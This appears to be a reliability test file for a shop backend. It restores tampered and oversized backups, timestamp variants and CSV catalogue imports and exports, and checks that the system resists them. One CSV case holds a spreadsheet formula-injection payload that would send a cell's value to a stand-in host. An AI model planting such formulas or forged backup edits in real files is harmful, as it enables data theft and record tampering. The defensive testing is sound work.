/**
 * What a file can fake and what it can carry: the restore of a backup over 100 MiB through the
 * real route, a backup whose report sums alone were edited, one whose customer balance was
 * raised against the dues, sales stamped in other text forms, and the table of catalogue files
 * (formulas, amounts, control characters, encodings) both ways. Each answers figures; the suite
 * prints them and counts the ones that show a fault.
 */
import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import Database from 'better-sqlite3';
import { downloadBackup, fillShop } from '../apps/api/src/modules/settings/test/shop-fixture.js';
import { ownerToken, startServer, type TestServer } from '../apps/api/src/test/harness.js';

const MiB = 1024 * 1024;

async function withShop<T>(work: (s: TestServer, token: string, scratch: string) => Promise<T>): Promise<T> {
  const s = await startServer({ now: () => Date.parse('2026-01-20T12:00:00Z') });
  const scratch = fs.mkdtempSync(path.join(os.tmpdir(), 'vell-reliability-derived-'));
  try {
    return await work(s, await ownerToken(s), scratch);
  } finally {
    await s.close();
    fs.rmSync(scratch, { recursive: true, force: true });
  }
}

/** The server's backup with `sql` run on the file afterwards. */
async function forgedBackup(s: TestServer, token: string, scratch: string, sql: string): Promise<Uint8Array> {
  const file = path.join(scratch, `forged-${Date.now()}.db`);
  fs.writeFileSync(file, (await downloadBackup(s, token)).bytes);
  const db = new Database(file);
  db.exec(sql);
  db.close();
  return new Uint8Array(fs.readFileSync(file));
}

const restore = (s: TestServer, token: string, body: Uint8Array) =>
  s.request('POST', '/api/settings/restore', { token, body });

export interface BigRestore {
  bytes: number;
  status: number;
  ms: number;
  productsBefore: number;
  productsAfter: number;
}

/** A backup of `mib` MiB (products with long notes) downloaded and restored through the routes. */
export async function bigRestore(mib = 110): Promise<BigRestore> {
  return withShop(async (s, token) => {
    const note = 'n'.repeat(4000);
    const rows = Math.ceil((mib * MiB) / 4100);
    const insert = s.db.prepare('INSERT INTO products (id, name, sku, notes) VALUES (?, ?, ?, ?)');
    s.db.transaction(() => {
      for (let i = 0; i < rows; i++) insert.run(`p-${i}`, `Part ${i}`, `SKU-${i}`, note);
    })();
    const backup = await downloadBackup(s, token);
    s.db.exec("DELETE FROM products WHERE id LIKE 'p-1%'");
    const productsBefore = s.db.prepare('SELECT COUNT(*) FROM products').pluck().get() as number;
    const started = performance.now();
    const r = await restore(s, token, backup.bytes);
    return {
      bytes: backup.bytes.length,
      status: r.status,
      ms: performance.now() - started,
      productsBefore,
      productsAfter: s.db.prepare('SELECT COUNT(*) FROM products').pluck().get() as number,
    };
  });
}

export interface ForgedFigures {
  honest: { count: number; revenue: number };
  forged: { count: number; revenue: number };
  afterRestore: { count: number; revenue: number };
}

/** The sum tables alone raised in the file: the ALL report after the restore against the honest one. */
export async function forgedSums(): Promise<ForgedFigures> {
  return withShop(async (s, token, scratch) => {
    for (const tag of ['a', 'b', 'c', 'd', 'e', 'f']) fillShop(s.db, tag);
    const all = async () => {
      const { sales } = (await s.request('GET', '/api/reports/summary?period=ALL', { token })).body;
      return { count: sales.count as number, revenue: sales.revenue as number };
    };
    const honest = await all();
    const bytes = await forgedBackup(
      s,
      token,
      scratch,
      'UPDATE report_sales_days SET sale_count = sale_count + 7, revenue = revenue + 100000',
    );
    const r = await restore(s, token, bytes);
    if (r.status !== 200) throw new Error(`restore answered ${r.status}: ${JSON.stringify(r.body)}`);
    return {
      honest,
      forged: { count: honest.count + 7, revenue: honest.revenue + 100000 },
      afterRestore: await all(),
    };
  });
}

export interface ForgedBalance {
  fileBalance: number;
  dues: number;
  restoredBalance: number;
  reported: boolean;
}

/** A customer's balance raised by 12,345 in the file, against dues of 500. */
export async function forgedBalance(): Promise<ForgedBalance> {
  return withShop(async (s, token, scratch) => {
    s.db.exec(`
      INSERT INTO customers (id, name, credit_balance) VALUES ('c-1', 'Ana', 500);
      INSERT INTO sales (id, customer_id, subtotal, total, amount_paid, payment_status, due_amount)
        VALUES ('s-1', 'c-1', 800, 800, 300, 'PARTIAL', 500);`);
    const bytes = await forgedBackup(
      s,
      token,
      scratch,
      "UPDATE customers SET credit_balance = 12845 WHERE id = 'c-1'",
    );
    const r = await restore(s, token, bytes);
    return {
      fileBalance: 12845,
      dues: 500,
      restoredBalance: s.db
        .prepare("SELECT credit_balance FROM customers WHERE id = 'c-1'")
        .pluck()
        .get() as number,
      reported: JSON.stringify(r.body.balancesCorrected ?? []).includes('"to":500'),
    };
  });
}

export interface TimestampCase {
  form: string;
  stored: string;
  /** Counted in the month's summary (kept sums by local day) and the monthly report (rows by text). */
  inSummary: boolean;
  inMonthly: boolean;
}

const FORMS = [
  '2026-01-15 09:00:00',
  '2026-01-15T09:00:00',
  '2026-01-15T09:00:00.000Z',
  '2026-01-15T09:00:00Z',
  '2026-01-15 09:00:00.250',
  '2026-01-15T14:30:00+05:30',
  '2026-01-15',
];

/** A sale stamped in each form, restored from a file: its stored form and the reports that count it. */
export async function oddTimestamps(): Promise<TimestampCase[]> {
  const rows: TimestampCase[] = [];
  for (const form of FORMS) {
    rows.push(
      await withShop(async (s, token, scratch) => {
        const bytes = await forgedBackup(
          s,
          token,
          scratch,
          `INSERT INTO sales (id, customer_id, subtotal, total, amount_paid, created_at) VALUES ('s-odd', 'walk-in', 7, 7, 7, '${form}')`,
        );
        const r = await restore(s, token, bytes);
        if (r.status !== 200) throw new Error(`restore answered ${r.status}`);
        const summary = (await s.request('GET', '/api/reports/summary?period=THIS_MONTH', { token })).body;
        const monthly = (await s.request('GET', '/api/reports/monthly?year=2026&month=1', { token })).body;
        return {
          form,
          stored: s.db.prepare("SELECT created_at FROM sales WHERE id = 's-odd'").pluck().get() as string,
          inSummary: summary.sales.count === 1,
          inMonthly: monthly.sales.sale_count === 1,
        };
      }),
    );
  }
  return rows;
}

export interface CsvCase {
  name: string;
  expected: string;
  got: string;
}

/** Catalogue files both ways: each case with what the shop should see and what it saw. */
export async function csvTable(): Promise<CsvCase[]> {
  return withShop(async (s, token) => {
    const cases: CsvCase[] = [];
    const send = (pathName: string, body: Uint8Array) =>
      s.request('POST', `/api/inventory/import${pathName}`, {
        token,
        body,
        headers: { 'content-type': 'text/csv' },
      });
    const names = () => s.db.prepare('SELECT name FROM products ORDER BY name').pluck().all() as string[];

    const formulas = ['=HYPERLINK("http://x.example/?"&B2,"warranty")', '+1', '-2', '@SUM(A1)', "'=quoted"];
    const insert = s.db.prepare('INSERT INTO products (id, name, sku) VALUES (?, ?, ?)');
    for (const [i, name] of formulas.entries()) insert.run(`f-${i}`, name, `F${i}`);
    const before = names();
    const exported = (await s.request('GET', '/api/inventory/export', { token })).body as string;
    const live = exported
      .split('\r\n')
      .slice(1)
      .filter((line) => /^"?[=+\-@]/.test(line)).length;
    cases.push({ name: 'export: cells read as formulas', expected: '0', got: String(live) });
    const back = await send('', Buffer.from(exported, 'utf8'));
    cases.push({
      name: 'export read back',
      expected: `200, unchanged ${formulas.length}, names equal`,
      got: `${back.status}, unchanged ${back.body.unchanged}, names ${JSON.stringify(names()) === JSON.stringify(before) ? 'equal' : 'changed'}`,
    });
    s.db.exec('DELETE FROM products');

    const refusal = async (label: string, row: string, expected: string) => {
      const r = await send('/preview', Buffer.from(`Name,SKU,Cost Price,Sell Price,Stock\n${row}\n`, 'utf8'));
      cases.push({
        name: label,
        expected,
        got: r.body.refused?.[0]?.reason ?? `status ${r.status}, no refusal`,
      });
    };
    await refusal('stock 1e308', 'Cable,A1,,,1e308', 'Stock is too large');
    await refusal('price 1e308', 'Cable,A1,,1e308,', 'Sell price is too large');
    await refusal('cost 9007199254740993', 'Cable,A1,9007199254740993,,', 'Cost price is too large');
    await refusal('stock 0x1F', 'Cable,A1,,,0x1F', 'Stock is not a number');
    await refusal('stock 2.5', 'Cable,A1,,,2.5', 'Stock is not a whole number');
    await refusal('NUL in a name', 'Ca\u0000ble,A1,,,', 'Name holds a control character');
    await refusal('escape in a SKU', 'Cable,A\u001b1,,,', 'SKU holds a control character');

    const text = 'Name\r\nCafé crème\r\n';
    const encodings: [string, Uint8Array][] = [
      ['UTF-8', Buffer.from(text, 'utf8')],
      ['UTF-8 with BOM', Buffer.from(`\ufeff${text}`, 'utf8')],
      ['UTF-16LE', Buffer.from(`\ufeff${text}`, 'utf16le')],
      ['UTF-16BE', Buffer.from(`\ufeff${text}`, 'utf16le').swap16()],
      ['Windows-1252', Buffer.from(text, 'latin1')],
    ];
    for (const [encoding, bytes] of encodings) {
      s.db.exec('DELETE FROM products');
      const r = await send('', bytes);
      cases.push({
        name: `file in ${encoding}`,
        expected: `${encoding}: Café crème`,
        got: `${r.body.encoding ?? r.status}: ${names().join(', ')}`,
      });
    }
    return cases;
  });
}
